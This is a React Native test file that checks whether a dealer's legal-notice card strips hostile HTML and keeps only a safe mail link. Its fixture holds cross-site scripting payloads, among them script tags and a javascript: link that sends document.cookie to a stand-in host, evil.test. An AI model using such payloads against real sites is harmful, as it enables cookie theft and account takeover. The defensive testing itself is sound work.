import { fireEvent, screen } from '@testing-library/react-native';

import { renderWithStore } from '../../../components/testing';
import { getTestOpenedUrls } from '../../../platform/testing';
import { DealerImprintCard } from './DealerImprintCard';

// A notice as a careless or hostile seller may write it.
const NOTICE = [
  '<style>p { color: red } /* <b>hidden</b> */</style>',
  '<p onclick="steal()">Digger &amp; Co GmbH</p>',
  '<script type="text/javascript">steal(document.cookie); // <b>hidden</b></script>',
  '<SCRIPT>document.write(\'<a href="mailto:x@evil.test">hidden</a>\')</SCRIPT >',
  '<a href="javascript:fetch(\'https://evil.test/\'+document.cookie)">Our website</a><br>',
  '<a href="#" onclick="steal()">Imprint</a><br>',
  'Mail: <a href=" mailto:office@dealer.test ">office@dealer.test</a>',
].join('');

describe('the legal notice as the user reads it', () => {
  it('shows the text, offers only the mail link and runs nothing', () => {
    renderWithStore(<DealerImprintCard dealerImprint={NOTICE} />);
    fireEvent.press(screen.getByRole('button', { name: 'Legal Notice' }));

    const links = screen.getAllByRole('link');
    expect(links.map((link) => link.props.children)).toEqual(['office@dealer.test']);
    expect(screen.getByText(/Digger & Co GmbH/)).toHaveTextContent(
      'Digger & Co GmbH\nOur website\nImprint\nMail: office@dealer.test',
    );
    expect(screen.queryByText(/steal|color|hidden|evil/)).toBeNull();

    fireEvent.press(links[0]);
    expect(getTestOpenedUrls()).toEqual(['mailto:office@dealer.test']);
  });
});
